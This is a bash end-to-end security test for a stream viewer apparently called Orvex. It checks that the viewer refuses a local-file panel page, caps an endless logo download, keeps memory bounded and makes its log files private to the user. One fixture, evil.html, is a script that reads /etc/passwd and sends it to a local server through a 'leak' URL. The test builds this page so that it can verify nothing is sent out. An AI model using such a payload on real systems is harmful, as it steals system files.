#!/usr/bin/env bash
# A hostile launch URL against the real binary: a local file as a panel page (which would read
# further files and send them away) is refused and nothing leaves; a logo address with an endless
# body is cut off at its size limit while memory stays bounded and the strip stays empty; and both
# log files are private to the user, an older readable one narrowed, as is every other file the
# viewer writes (GStreamer's debug log that the configuration file asks for, Qt's caches).
source "$(dirname "$0")/lib.sh"
e2e_begin "$@"

HEADER_COLOUR="#ff8800"
requests="$E2E_WORK/requests.log"
: >"$requests"
python3 "$(dirname "$0")/endless_http.py" 8765 "$requests" >"$E2E_WORK/endless.log" 2>&1 &
E2E_PIDS+=($!)

# The page a panel must never show: it reads a local file and sends it to the server above.
mkdir -p "$E2E_WORK/x"
cat >"$E2E_WORK/x/evil.html" <<'HTML'
<html><body><script>
fetch("file:///etc/passwd").then(r => r.text()).then(t => { location = "http://127.0.0.1:8765/leak?d=" + encodeURIComponent(t) })
  .catch(() => { location = "http://127.0.0.1:8765/leak?d=none" })
</script></body></html>
HTML

# A JSON log left readable by an earlier version; no application log yet.
printf '' >"$HOME/orvex-app.json"
chmod 644 "$HOME/orvex-app.json"
e2e_write_ini "GST_DEBUG=1" "GST_DEBUG_FILE=$HOME/gst-debug.log"
umask 022

e2e_send_ts 239.1.1.20 5004
touch "$E2E_WORK/viewer-started"
e2e_start_orvex "orvex://open?globalUrl=passthrough://239.1.1.20:5004&qaUrl:on=file://$E2E_WORK/x/evil.html&logo=http://127.0.0.1:8765/endless&headerColor=%23${HEADER_COLOUR#\#}&appLog&perfLog"
e2e_check "the stream plays" e2e_wait_log "Set pipeline in VideoElement" 60

e2e_check "the local page is refused" \
    e2e_wait_log "Refusing to open URL with scheme file file://$E2E_WORK/x/evil.html" 30
e2e_check "the endless logo is cut off at its size limit" \
    e2e_wait_log "QML Image: Download cancelled: http://127.0.0.1:8765/endless is larger than 1048576 bytes" 30
sleep 3
peak_kib=$(awk '/^VmHWM:/ { print $2 }' "/proc/$ORVEX_PID/status")
e2e_check "the viewer's memory stayed bounded (peak ${peak_kib:-?} KiB, below 1 GiB)" test "${peak_kib:-0}" -lt 1048576
e2e_check "one cancellation line" test "$(e2e_log_count 'Download cancelled:')" = 1
e2e_check "no web engine runs for the refused page" bash -c '! e2e_web_engine_running'
e2e_check "nothing was sent out (requests: $(grep -c leak "$requests"))" bash -c "! grep -q leak '$requests'"

e2e_window_geometry
e2e_screenshot "$E2E_WORK/logo.png"
strip_colour=$(e2e_pixel_colour "$E2E_WORK/logo.png" $((WIN_X + 75)) $((WIN_Y + 45)) | tr A-F a-f)
strip_spread=$(e2e_region_stddev "$E2E_WORK/logo.png" "150x90+$WIN_X+$WIN_Y")
e2e_check "the logo strip shows only its colour (got $strip_colour, spread $strip_spread)" \
    bash -c "[ '$strip_colour' = '$HEADER_COLOUR' ] && awk 'BEGIN { exit !($strip_spread < 0.01) }'"

e2e_check "the application log is private (mode $(stat -c %a "$HOME/orvex-app.log"))" \
    test "$(stat -c %a "$HOME/orvex-app.log")" = 600
e2e_check "the JSON log is narrowed to its owner (mode $(stat -c %a "$HOME/orvex-app.json"))" \
    test "$(stat -c %a "$HOME/orvex-app.json")" = 600
e2e_check "the narrowing is logged" \
    e2e_wait_log "Log file $HOME/orvex-app.json was open to other users (mode 0644), now only to its owner (mode 0600)" 30
e2e_close_orvex
# The senders' own GStreamer registry shares the home folder.
open_files=$(find "$HOME" -type f -newer "$E2E_WORK/viewer-started" -perm /077 -not -path "$HOME/.cache/gstreamer-1.0/*" \
    -printf '%m %P, ')
e2e_check "GStreamer's debug log was written" test -s "$HOME/gst-debug.log"
e2e_check "every file the viewer wrote is private to the user (open to others: ${open_files:-none})" test -z "$open_files"
e2e_end
